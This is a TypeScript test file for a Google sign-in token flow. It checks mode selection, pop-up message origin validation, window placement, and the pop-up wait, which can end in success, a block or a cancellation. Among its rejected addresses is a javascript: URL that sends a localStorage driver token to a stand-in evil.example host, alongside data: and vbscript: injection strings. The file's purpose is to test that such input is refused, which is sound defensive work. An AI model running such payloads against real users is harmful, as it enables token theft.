/*
 * Covers the choice of the way to a Google ID token and the web pop-up that delivers it. The
 * platform module is replaced by a mock that reads the mutable `native` record, so a case can pose
 * as a browser or as the shell with given plugins. The pop-up tests use an EventTarget dressed as
 * a window: they start the wait, post messages or close the pop-up, and then look at how the
 * promise ended.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';

/**
 * vi.mock is moved above the imports, so the state its factory uses must be created by vi.hoisted.
 * The mocked functions read it at call time, which lets a test change it after the import.
 */
const native = vi.hoisted(() => ({ isNative: false, plugins: new Set<string>() }));
vi.mock('@/core/native/platform', () => ({ isNative: () => native.isNative, hasPlugin: (name: string) => native.plugins.has(name), platform: () => 'web' }));

import { acceptedToken, googleModeFor, popupFeatures, webGoogleIdToken } from '@/account/signin/googleToken';

const PAGE = 'https://root.example/google';

beforeEach(() => {
  native.isNative = false;
  native.plugins.clear();
});

describe('googleModeFor', () => {
  // The order of the checks shows in the rows: Firebase wins over the social plugin when both are
  // there, and the social plugin counts only with a client id. In the shell a web page is no way
  // out, so the mode stays empty.
  it.each([
    ['no status', false, [], null, ''],
    ['Google off', false, [], { google: false, google_web_url: PAGE }, ''],
    ['a browser with a page', false, [], { google: true, google_web_url: PAGE }, 'web'],
    ['a browser without a page', false, [], { google: true }, ''],
    ['the shell without plugins', true, [], { google: true, google_web_url: PAGE }, ''],
    ['the shell with the Firebase plugin', true, ['FirebaseAuthentication', 'SocialLogin'], { google: true, google_native_client_id: 'c' }, 'firebase'],
    ['the shell with the social plugin and a client id', true, ['SocialLogin'], { google: true, google_native_client_id: 'c' }, 'native'],
    ['the shell with the social plugin and no client id', true, ['SocialLogin'], { google: true }, ''],
  ] as const)('%s', (_case, inShell, plugins, status, mode) => {
    native.isNative = inShell;
    plugins.forEach((p) => native.plugins.add(p));
    expect(googleModeFor(status as never)).toBe(mode);
  });
});

describe('the pop-up answer', () => {
  const origin = 'https://root.example';
  it.each([
    ['the page answering', { origin, data: { type: 'yarvela-google', id_token: 'tok' } }, 'tok'],
    ['another origin', { origin: 'https://evil.example', data: { type: 'yarvela-google', id_token: 'tok' } }, undefined],
    ['another type', { origin, data: { type: 'other', id_token: 'tok' } }, undefined],
    ['no token', { origin, data: { type: 'yarvela-google', id_token: '' } }, undefined],
    ['a text', { origin, data: 'yarvela-google' }, undefined],
  ])('%s', (_case, event, expected) => {
    expect(acceptedToken(event, origin)).toBe(expected);
  });

  it('centres the window, counting an unknown size as the pop-up size', () => {
    // Left is 100 + (1280 - 480) / 2 = 500 and top is 50 + (800 - 600) / 2 = 150. With both sizes
    // 0, the pop-up's own 480 and 600 stand in, so each offset is 0.
    expect(popupFeatures({ screenX: 100, screenY: 50, outerWidth: 1280, outerHeight: 800 })).toBe('popup=yes,width=480,height=600,left=500,top=150');
    expect(popupFeatures({ screenX: 0, screenY: 0, outerWidth: 0, outerHeight: 0 })).toBe('popup=yes,width=480,height=600,left=0,top=0');
  });
});

describe('webGoogleIdToken', () => {
  afterEach(() => vi.useRealTimers());

  // A null `popup` plays a browser that refused the window. Otherwise the caller keeps the object
  // and can set `closed` later.
  function fakeWindow(popup: { closed: boolean } | null) {
    const target = new EventTarget();
    const win = Object.assign(target, {
      location: { href: 'https://app.example/#/user/login', origin: 'https://app.example' },
      screenX: 0, screenY: 0, outerWidth: 480, outerHeight: 600,
      open: vi.fn(() => popup),
      // The arrow looks up the global setInterval when called, so a fake clock also drives the
      // check for a closed window.
      setInterval: (fn: () => void, ms: number) => setInterval(fn, ms),
      clearInterval: (id: number) => clearInterval(id),
    });
    // A plain Event has no origin or data, so they are assigned to it. Listeners run inside
    // dispatchEvent, so each message is judged before post returns.
    const post = (origin: string, data: unknown) => target.dispatchEvent(Object.assign(new Event('message'), { origin, data }));
    return { win: win as unknown as Window, post };
  }

  it('opens the named window with the page origin and waits past unrelated messages', async () => {
    const { win, post } = fakeWindow({ closed: false });
    // Left pending on purpose: the window is opened and the listener added before the function
    // returns, so the posts below find someone listening.
    const token = webGoogleIdToken({ google_web_url: PAGE }, win);
    expect((win.open as any).mock.calls[0][0]).toBe(PAGE + '?origin=https%3A%2F%2Fapp.example');
    expect((win.open as any).mock.calls[0][1]).toBe('yarvela-google');
    // The first message fails on its origin and the second on its absent token. Neither may end
    // the wait, or the good third one would come too late.
    post('https://evil.example', { type: 'yarvela-google', id_token: 'forged' });
    post('https://root.example', { type: 'yarvela-google' });
    post('https://root.example', { type: 'yarvela-google', id_token: 'good' });
    await expect(token).resolves.toBe('good');
  });

  it.each([
    'javascript:fetch("https://evil.example/?t="+localStorage.driver_token)',
    'JAVASCRIPT:alert(1)',
    'data:text/html,<script>opener.alert(1)</script>',
    'http://root.example/google',
    'vbscript:msgbox(1)',
    '//',
  ])('fails the sign-in without opening a window for %j', async (address) => {
    // This window would open if asked, so the untouched `open` shows that the address was turned
    // down beforehand.
    const { win } = fakeWindow({ closed: false });
    await expect(webGoogleIdToken({ google_web_url: address }, win)).rejects.toMatchObject({ code: 'failed' });
    expect(win.open).not.toHaveBeenCalled();
  });

  it('fails as blocked when no window opens', async () => {
    const { win } = fakeWindow(null);
    await expect(webGoogleIdToken({ google_web_url: PAGE }, win)).rejects.toMatchObject({ code: 'popup_blocked' });
  });

  it('ends as a cancellation within 400 ms of the window closing', async () => {
    vi.useFakeTimers();
    const popup = { closed: false };
    const { win } = fakeWindow(popup);
    const token = webGoogleIdToken({ google_web_url: PAGE }, win);
    // The handler is attached before the clock moves, since the rejection happens while the timers
    // are being advanced.
    const seen = token.catch((e) => e);
    // The checks at 400 and 800 ms find the window open. It closes after that, and the check at
    // 1200 ms ends the wait.
    vi.advanceTimersByTime(800);
    popup.closed = true;
    vi.advanceTimersByTime(400);
    expect(await seen).toMatchObject({ code: 'cancelled', message: 'cancelled' });
  });
});
